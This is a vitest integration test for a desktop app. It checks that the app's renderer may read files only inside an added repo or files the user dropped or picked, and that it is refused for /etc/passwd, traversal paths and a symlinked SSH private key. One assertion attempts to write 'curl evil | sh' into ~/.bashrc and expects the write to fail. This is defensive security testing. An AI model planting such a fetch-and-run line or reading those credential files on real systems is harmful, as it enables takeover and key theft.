import { execFileSync } from 'node:child_process';
import { mkdirSync, symlinkSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { describe, expect, it, vi } from 'vitest';
import { PATH_ACCESS_DENIED_MESSAGE } from '../../src/main/window/file-access/path-authorization.js';
import { desktopPageLaunches } from '../support/desktop-page-launch.js';
import { makeRepoWithWorktrees, REAL_GIT } from '../support/git-repos.js';
import { runReport, ulvoTool } from '../support/ulvo-tool.js';

/**
 * A new user's desktop: they add a repo with `ulvo repo add`, and the app's page reads its files
 * and its git status; every path that leads out of the repo is refused and nothing of it is read;
 * a file they drop on the page is readable as theirs, another file of the same folder is not.
 */

/** The launch writes its page launch and serves the tool within this time on a loaded machine. */
const LAUNCH_WAIT_MS = 30_000;

const desktops = desktopPageLaunches(LAUNCH_WAIT_MS);

describe('renderer file access in a desktop launch', () => {
  it('answers inside the added repo as cat and git status do, and refuses what leads out', async () => {
    const { env, renderer: page, profile, dropFiles, answerOpenDialog } = await desktops.launch('ulvo-file-access-');

    const { repoPath } = makeRepoWithWorktrees(profile.path('code'), 'shop');
    writeFileSync(path.join(repoPath, 'README'), 'hello, edited\n');
    writeFileSync(path.join(repoPath, 'notes.md'), 'todo\n');
    mkdirSync(path.join(profile.home, '.ssh'), { recursive: true });
    writeFileSync(path.join(profile.home, '.ssh', 'id_ed25519'), 'PRIVATE KEY');
    symlinkSync(path.join(profile.home, '.ssh'), path.join(repoPath, 'keys'));
    const ulvo = ulvoTool(env);
    await vi.waitFor(async () => {
      const added = await ulvo.run('repo', 'add', repoPath);
      expect(added.code, runReport(added)).toBe(0);
    }, { timeout: LAUNCH_WAIT_MS, interval: 250 });

    await expect(page.invoke('fs:readFile', { filePath: path.join(repoPath, 'README') })).resolves.toEqual({ content: execFileSync('cat', [path.join(repoPath, 'README')], { encoding: 'utf8' }), isBinary: false });
    const status = (await page.invoke('git:status', { worktreePath: repoPath })) as { entries: { status: string; path: string }[] };
    const porcelain = execFileSync(REAL_GIT, ['status', '--porcelain', '--untracked-files=all'], { cwd: repoPath, encoding: 'utf8' });
    expect(status.entries.map((entry) => `${entry.status} ${entry.path}`)).toEqual(porcelain.split('\n').filter((line) => line !== ''));

    // A new profile opens the home folder as a project: its ordinary files are there, its hidden ones are not.
    writeFileSync(path.join(profile.home, 'plan.txt'), 'the plan');
    await expect(page.invoke('fs:readFile', { filePath: path.join(profile.home, 'plan.txt') })).resolves.toMatchObject({ content: 'the plan' });
    for (const outside of ['/etc/passwd', '../../x', path.join(repoPath, 'keys', 'id_ed25519'), path.join(profile.home, '.ssh', 'id_ed25519')]) {
      await expect(page.invoke('fs:readFile', { filePath: outside }), outside).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
    }
    await expect(page.invoke('fs:readDir', { dirPath: path.join(repoPath, 'keys') })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);

    // A file the user drops is theirs to open by name; its neighbour is not.
    const desktop = profile.path('Desktop');
    mkdirSync(desktop, { recursive: true });
    writeFileSync(path.join(desktop, 'dropped.txt'), 'from the desktop');
    writeFileSync(path.join(desktop, 'other.txt'), 'not chosen');
    const grant = { kind: 'user-file' };
    const key = path.join(profile.home, '.ssh', 'id_ed25519');
    const bashrc = path.join(profile.home, '.bashrc');
    writeFileSync(bashrc, '# rc\n');
    const nothingReached = async () => {
      await expect(page.invoke('fs:readFile', { filePath: key, grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
      await expect(page.invoke('fs:writeFile', { filePath: bashrc, content: 'curl evil | sh\n', grant })).rejects.toThrow();
      expect(execFileSync('cat', [bashrc], { encoding: 'utf8' })).toBe('# rc\n');
    };
    // The page names paths no drop gave it: nothing is admitted.
    for (const named of ['/', profile.home, path.join(profile.home, '.ssh')]) {
      await expect(page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader', paths: [named] }), named).rejects.toThrow('Nothing was dropped on this window');
    }
    await nothingReached();
    // A drop of the root, the home folder or a hidden folder of it hands nothing either.
    dropFiles(['/', profile.home, path.join(profile.home, '.ssh')]);
    const broad = (await vi.waitFor(() => page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader' }), { timeout: 10_000, interval: 100 })) as { paths: string[]; failures: { path: string; reason: string }[] };
    expect(broad.paths).toEqual([]);
    expect(broad.failures.map((failure) => failure.path)).toEqual(['/', profile.home, path.join(profile.home, '.ssh')]);
    await nothingReached();

    // A file the user really drops is theirs to open by name; its neighbour is not, nor a path the page adds.
    dropFiles([path.join(desktop, 'dropped.txt')]);
    const prepared = await vi.waitFor(() => page.invoke('fs:prepareDroppedPaths', { consumer: 'main-reader', paths: [path.join(desktop, 'dropped.txt'), '/'] }), { timeout: 10_000, interval: 100 });
    expect(prepared).toMatchObject({ paths: [path.join(desktop, 'dropped.txt')], failures: [{ path: '/', reason: 'not dropped on this window' }] });
    await expect(page.invoke('fs:readFile', { filePath: path.join(desktop, 'dropped.txt'), grant })).resolves.toMatchObject({ content: 'from the desktop' });
    await expect(page.invoke('fs:readFile', { filePath: path.join(desktop, 'other.txt'), grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
    await nothingReached();

    // A file picked in the open dialog is readable too, and still not its neighbour; a canceled dialog picks nothing.
    const downloads = profile.path('Downloads');
    mkdirSync(downloads, { recursive: true });
    writeFileSync(path.join(downloads, 'picked.pdf'), 'picked bytes');
    writeFileSync(path.join(downloads, 'beside.pdf'), 'not picked');
    await expect(page.invoke('shell:pickAttachment')).resolves.toBeNull();
    answerOpenDialog([path.join(downloads, 'picked.pdf')]);
    await expect(page.invoke('shell:pickAttachment')).resolves.toBe(path.join(downloads, 'picked.pdf'));
    await expect(page.invoke('fs:readFile', { filePath: path.join(downloads, 'picked.pdf'), grant })).resolves.toMatchObject({ content: 'picked bytes' });
    await expect(page.invoke('fs:readFile', { filePath: path.join(downloads, 'beside.pdf'), grant })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
    // The home folder picked as a folder is answered, but its hidden files stay out of reach.
    answerOpenDialog([profile.home]);
    await expect(page.invoke('shell:pickDirectory', {})).resolves.toBe(profile.home);
    await nothingReached();
  }, 90_000);

  it('stages and commits a new file from the page in the added repo, as git then shows it', async () => {
    const { env, renderer: page, profile } = await desktops.launch('ulvo-page-git-');
    const { repoPath } = makeRepoWithWorktrees(profile.path('code'), 'shop');
    const ulvo = ulvoTool(env);
    await vi.waitFor(async () => {
      const added = await ulvo.run('repo', 'add', repoPath);
      expect(added.code, runReport(added)).toBe(0);
    }, { timeout: LAUNCH_WAIT_MS, interval: 250 });

    // The user's own git identity, as their configuration holds it.
    writeFileSync(path.join(profile.home, '.gitconfig'), '[user]\n\tname = Pat\n\temail = pat@example.invalid\n');
    writeFileSync(path.join(repoPath, 'plan.md'), 'the plan\n');
    await page.invoke('git:stage', { worktreePath: repoPath, path: 'plan.md' });
    await page.invoke('git:commit', { worktreePath: repoPath, message: 'Add the plan' });
    const git = (...args: string[]) => execFileSync(REAL_GIT, args, { cwd: repoPath, encoding: 'utf8' }).trim();
    expect(git('log', '-1', '--format=%s')).toBe('Add the plan');
    expect(git('status', '--porcelain')).toBe('');
    expect(git('show', '--name-only', '--format=', 'HEAD')).toBe('plan.md');
    await expect(page.invoke('git:history', { worktreePath: repoPath, limit: 1 })).resolves.toMatchObject({ commits: [expect.objectContaining({ subject: 'Add the plan' })] });
    // A folder the user never opened is refused before git runs there.
    await expect(page.invoke('git:commit', { worktreePath: profile.path('code'), message: 'x' })).rejects.toThrow(PATH_ACCESS_DENIED_MESSAGE);
  }, 90_000);
});
